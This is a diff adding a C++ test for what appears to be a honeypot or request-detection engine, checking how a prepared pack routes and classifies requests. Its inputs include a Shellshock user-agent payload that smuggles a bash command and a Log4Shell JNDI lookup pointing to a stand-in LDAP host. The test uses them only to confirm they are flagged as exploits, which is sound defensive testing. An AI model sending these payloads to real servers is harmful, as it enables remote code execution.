@@ -391,6 +391,19 @@ TEST(Apply, Detections) {
   EXPECT_EQ(MustApply(raw).event.detection, "access.interaction");
 }
 
+// A pack prepared ahead, as an engine does when it is instantiated, answers as one parsed at the
+// first request; the usual request that warmed its automata leaves no trace.
+TEST(Apply, PreparedPackAnswersTheSame) {
+  Prepare({});
+  EXPECT_EQ(RouteOf(MustApply({"GET", "/cgi-bin/luci", {}, ""})), "openwrt");
+  EXPECT_EQ(RouteOf(MustApply({"GET", "/webapi/entry.cgi", {}, ""})), "synology");
+  EXPECT_EQ(MustApply({"GET", "/", {{"user-agent", "() { :; }; /bin/bash -c id"}}, ""}).event.detection, "risk.exploit");
+  EXPECT_EQ(MustApply({"GET", "/?q=${jndi:ldap://203.0.113.9/a}", {}, ""}).event.summary, "Sent a JNDI lookup injection value");
+  const Answer usual = MustApply({"GET", "/", {{"accept", "*/*"}, {"host", "192.0.2.10"}, {"user-agent", "Mozilla/5.0"}}, ""});
+  EXPECT_EQ(usual.event.detection, "service.probe");
+  EXPECT_EQ(RouteOf(usual), "home");
+}
+
 TEST(Apply, CustomPackKeepsDefaultDetectionsNotRoutes) {
   const std::string pack = kBase + Route("  match: {pathRegex: ^/ext}\n  response: {status: 201, body: made}\n") +
                            "detections:\n"
